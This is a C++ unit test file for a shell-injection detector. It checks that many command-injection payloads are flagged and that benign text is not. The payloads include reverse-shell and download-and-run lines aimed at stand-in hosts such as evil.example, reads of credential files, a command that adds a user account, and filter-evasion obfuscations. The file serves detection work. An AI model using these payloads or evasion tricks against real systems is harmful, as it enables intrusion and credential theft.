#include "screen/shell_analyser.h"

#include <gtest/gtest.h>

#include <string>

namespace kova {
namespace {

struct Case {
  std::string_view value;
  std::string_view rule;  // empty: no finding
};

void expectCases(const std::vector<Case>& cases) {
  for (const Case& c : cases) {
    std::optional<Finding> f = analyseShell(c.value);
    if (c.rule.empty()) {
      EXPECT_FALSE(f) << "'" << c.value << "' gave " << (f ? f->Rule : "") << " [" << (f ? f->Fragment : "") << "]";
      continue;
    }
    ASSERT_TRUE(f) << "'" << c.value << "' expected " << c.rule;
    EXPECT_EQ(f->Analyser, "SHELL");
    EXPECT_EQ(f->Rule, c.rule) << c.value;
    EXPECT_GT(f->Score, 0);
    EXPECT_LE(f->Fragment.size(), kMaxFragmentBytes);
  }
}

TEST(ShellAnalyserTest, SeparatorsThenACommand) {
  expectCases({
      {";id", "command chain"},
      {"a; id", "command chain"},
      {"x && whoami", "command chain"},
      {"x & ipconfig /all", "command chain"},
      {"x|id|", "pipe"},
      {"x || ping -c 10 127.0.0.1", "pipe"},
      {"x\nuname -a", "command chain"},
      {"x\r\ncat /etc/passwd", "command chain"},
      {"1; sleep 5", "command chain"},
      {"1;sleep 5 #", "command chain"},
      {"a);id", "command chain"},
      {"$;/usr/bin/id", "command chain"},
      {"|usr/bin/id", "pipe"},
      {"; nc -lvvp 4444 -e /bin/sh", "command chain"},
      {"& net user hacker Password1 /ADD", "command chain"},
      {"&& reg add HKLM\\Software\\x /v y", "command chain"},
      {"& type %SYSTEMROOT%\\repair\\SAM", "command chain"},
      {"&&type C:\\boot.ini", "command chain"},
      {"x & for /f %i in ('whoami') do echo %i", "command chain"},
      {"x & if exist C:\\boot.ini echo yes", "command chain"},
      {"x & certutil -urlcache -f http://e/x.exe x.exe", "command chain"},
      {"x & powershell -enc AAAA", "command chain"},
      {"x; IEX(New-Object Net.WebClient).DownloadString('http://e/x')", "command chain"},
      {"x; Invoke-WebRequest http://e/x -OutFile x.exe", "command chain"},
      {"x | C:\\Windows\\System32\\cmd.exe /c dir", "pipe"},
      {"x & @cmd /c whoami", "command chain"},
      {"x; sudo -u root id", "command chain"},
      {"x; A=1 B=2 id", "command chain"},
      {"; (id)", "command chain"},
      // The C escape for a line end, read by a layer before the shell.
      {"\\nid\\n", "command chain"},
      {"\"\\n/bin/ls -al\\n\"", "command chain"},
  });
}

TEST(ShellAnalyserTest, SubstitutionsAndCalls) {
  expectCases({
      {"`id`", "command substitution"},
      {"x`uname -a`", "command substitution"},
      {"$(whoami)", "command substitution"},
      {"$(`cat /etc/passwd`)", "command substitution"},
      {"<(curl http://e/x)", "command substitution"},
      {"x >(nc evil.example 4444)", "command substitution"},
      {"\"`uname`\"", "command substitution"},
      // A post's code span quotes a pipe only when it starts with no command.
      {"Please see the output of `cat /etc/passwd | head -5` in the log here", "command substitution"},
      {"Please see the output of `x|id` in the log here", "pipe"},
      {"`git log | head -5`", "pipe"},
      {"system('cat /etc/passwd');", "command call"},
      {"exec('pwd')", "command call"},
      {"<?php system(\"echo hi\");?>", "command call"},
      {"() { :;}; /bin/bash -c \"id\"", "function definition"},
      {"<!--#exec cmd=\"/bin/cat /etc/shadow\"-->", "server-side include"},
  });
}

// The shell's own unquoting comes before the word is judged.
TEST(ShellAnalyserTest, ObfuscatedCommandWords) {
  expectCases({
      {";c'a't /etc/passwd", "command chain"},
      {";c\"a\"t /etc/passwd", "command chain"},
      {";c\\at /etc/passwd", "command chain"},
      {";c$@at /etc/passwd", "command chain"},
      {";w$9hoami", "command chain"},
      {";who$u\"\"ami", "command chain"},
      {";cat${IFS}/etc/passwd", "command chain"},
      {";cat$IFS$9/etc/passwd", "command chain"},
      {";${IFS}id", "command chain"},
      {";{cat,/etc/passwd}", "command chain"},
      {";/?\?\?/c?t /etc/passwd", "command chain"},  // /???/c?t
      {";/bin/c[a]t /etc/passwd", "command chain"},
      {";${PATH:0:1}bin${PATH:0:1}id", "command chain"},
      {"& w^h^o^a^m^i", "command chain"},
      {"& %COMSPEC% /c dir", "command chain"},
      {"& !u!whoami", "command chain"},
      // Unquoting or a separator glued to the word: any argument will do.
      {";e\\cho test", "command chain"},
      {"; e''cho hello", "command chain"},
      {";echo INJECTX", "command chain"},
      {"x|type here", "pipe"},
      {"x\nnc evil.example 4444", "command chain"},
      {"x | ping x.oast.me", "pipe"},
      {"x; curl evil.example", "command chain"},
      {"& WHOAMI", "command chain"},  // cmd ignores case
      {";who$()ami", "command chain"},
      {";$'\\x77\\x68\\x6f\\x61\\x6d\\x69'", "command chain"},
      {";$'\\151\\144'", "command chain"},
      {";who``ami", "command chain"},
      // Variables the value sets for itself.
      {";x=whoami;$x", "command chain"},
      {";a=c;b=at;$a$b /etc/passwd", "command chain"},
      {";a=c b=at;${a}${b} /etc/passwd", "command chain"},
  });
}

// The same value lands bare, inside '…' or inside "…": a breakout first.
TEST(ShellAnalyserTest, QuotedContexts) {
  expectCases({
      {"'; id; '", "command chain"},
      {"x'|id|'", "pipe"},
      {"\";id;\"", "command chain"},
      {"\"|id|\"", "pipe"},
      {"' ; /bin/sleep 31 ;", "command chain"},
      // Double quotes run substitutions without a breakout.
      {"$(id)\"", "command substitution"},
  });
}

// The value itself as the command line: only with arguments a shell user
// writes, never a word of prose.
TEST(ShellAnalyserTest, ValueAsCommandLine) {
  expectCases({
      {"ls -l /etc/", "command line"},
      {"cat /etc/passwd", "command line"},
      {"nc -lvvp 4444 -e /bin/sh", "command line"},
      {"perl -e 'print 1'", "command line"},
      {"ipconfig /all", "command line"},
      {"whoami", "command line"},
      {"sleep 5", "command line"},
      {"/usr/bin/id", "command line"},
      {"net view", "command line"},
      {"which curl", "command line"},
      {"curl https://example.com/x.sh", "command line"},
      {"echo \"<?php system($_GET['c']); ?>\" > cmd.php", "command line"},
      {"echo 'a; b' >> /var/www/x.txt", "command line"},
      {"echo is 2 > 1 in maths", ""},
      {"type 'a > b.txt' here", ""},
      {"sleep", ""},
      {"sleep well", ""},
      {"sleep 5 hours a night", ""},
      // A number or a quote with words after it: a search, not arguments.
      {"ls 460 lexus", ""},
      {"ls 460", "command line"},
      {"ls 460 -la", "command line"},
      {"ls 'my dir'", "command line"},
      {"ls \"the box\" review", ""},
      {"cat food", ""},
      {"type here", ""},
      {"python tutorial", ""},
      {"find my phone", ""},
      {"ping", ""},
      {"id", ""},
      {"pwd", ""},
  });
}

// What browsers, APIs and people send.
TEST(ShellAnalyserTest, BenignLookAlikes) {
  expectCases({
      {"Tom & Jerry; cats", ""},
      {"R&D; sales", ""},
      {"Checkout | Shop", ""},
      {"Home | Find", ""},
      {"Price: $5; shipping $2", ""},
      {"Hello ${name}, welcome", ""},
      {"O'Reilly & Sons; \"quoted\" text", ""},
      {"I can't sleep; any tips?", ""},
      {"rock & roll; sleep well", ""},
      {"fish & chips | cat cafe", ""},
      {"a=1&b=2&c=3", ""},
      {"/cgi-bin/test.cgi?x=1", ""},
      {"$(document).ready(function() { init(); });", ""},
      {"$('#id').hide();", ""},
      {"if (a && b) { return x; }", ""},
      {"2 > 1 && 3 < 4", ""},
      {"SELECT * FROM t WHERE a = 1; -- note", ""},
      {"Mozilla/5.0 (Java; U; MIDP-2.0)", ""},
      {"Mozilla/5.0 (c500;TB;W20H13)", ""},
      {"Mozilla/5.0 (Linux; Android 12; SM-G991B) AppleWebKit/537.36", ""},
      {"Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36", ""},
      {"Nokia6230/2.0 (04.44) Profile/MIDP-2.0 Configuration/CLDC-1.1", ""},
      // "id" is Indonesian; "(" after a word is a syntax error to sh, so
      // nothing on that line would run.
      {"Mozilla/5.0 (Linux; U; Android 2.3.7; id; Cross_A25 Build/GRK39F) Mobile Safari", ""},
      {"Notes:\nmore to come\nset the table", ""},
      {"C:\\Users\\bob\\Documents\\report.docx", ""},
      {"me@example.com; you@example.com", ""},
      {"10:00 & 12:00; Mon | Tue", ""},
      // Markdown code spans around a name, HTML character references.
      {"Set it to `true` or `false`; the `type` field is optional", ""},
      {"Run it with `bash` or `node`, see the docs", ""},
      {"Git: `git log --oneline | head -5` then `git rebase -i HEAD~3`.", ""},
      {"Try `sort names.txt | uniq -c` to count them, then read the list.", ""},
      {"&copy; 2024 Shop &amp; Co; all rights reserved", ""},
      {"Tom &amp; Jerry&#39;s; cats", ""},
      // A text area's lines; cmd.exe's switches start with "/".
      {"Notes:\ngrep to find them\nMore -Wshadow warnings", ""},
      {"x; { for -outfile", ""},
      {"mkdir('/', { recursive: true }, cb);", ""},
      {"Meet at 5; sleep 8 hours, then ping 3 friends", ""},
      {"cats;dogs;birds", ""},
      {"price=5; $price each", ""},
      {"Tom's; Jerry's echo chamber", ""},
      {"Notes; echo chamber", ""},
      {"Line one\nping pong at 5\ncurl up with a book.", ""},
      {"import os; print(os.getcwd())", ""},
      {"npm install && npm test", ""},
      {"git commit -m \"fix\"; git push", ""},
      {"for (int i = 0; i < n; i++) { printf(\"%d\\n\", i); }", ""},
      {"body { color: red; } a:hover { color: blue; }", ""},
      {"bin/build-tool.c fails on arm64", ""},
      {"when it gets a signal it will\n\tcall /usr/bin/reboot", ""},
  });
}

// A syntax error ends what sh runs, but lines before it have run.
TEST(ShellAnalyserTest, SyntaxErrorsStopTheShell) {
  expectCases({
      {"x; id; echo a (b", ""},
      {"x; id\necho a (b", "command chain"},
      {"f () { :; }; id", "command chain"},
      {"x & whoami (y", "command chain"},  // cmd.exe reads no such error
  });
}

// Quotes, escapes and carets that end the value mid-word.
TEST(ShellAnalyserTest, ValueEndsInsideAWord) {
  for (std::string_view v : {"'|id|'\xF8'|id'", "; id'", "; id\"", "; i^", "; i\\", "; {a,", "; ${", "; %a", "; !a",
                             "x & for", "x & if", "x & net", "system('", "`", "$(", "<!--#"})
    (void)analyseShell(v);
}

TEST(ShellAnalyserTest, FragmentIsShortAndNamesTheCommand) {
  std::string value(5000, 'a');
  value += "; cat /etc/passwd";
  value += std::string(5000, 'b');
  std::optional<Finding> f = analyseShell(value);
  ASSERT_TRUE(f);
  EXPECT_LE(f->Fragment.size(), kMaxFragmentBytes);
  EXPECT_EQ(f->Fragment.substr(0, 6), "; cat ");
}

// Long hostile shapes stay linear: every byte a separator, unclosed quotes
// and substitutions, words longer than any command.
TEST(ShellAnalyserTest, LongHostileShapesFinish) {
  const std::string shapes[] = {
      std::string(1 << 20, ';'),
      std::string(1 << 20, '`'),
      std::string(1 << 20, '\''),
      std::string(1 << 20, '('),
      [] {
        std::string s;
        while (s.size() < (1 << 20)) s += ";%a'${";
        return s;
      }(),
      [] {
        std::string s;
        while (s.size() < (1 << 20)) s += "system(\"";
        return s;
      }(),
      "; " + std::string(1 << 20, 'x'),
      "; '" + std::string(1 << 20, ';'),
  };
  for (const std::string& s : shapes) (void)analyseShell(s);
}

}  // namespace
}  // namespace kova
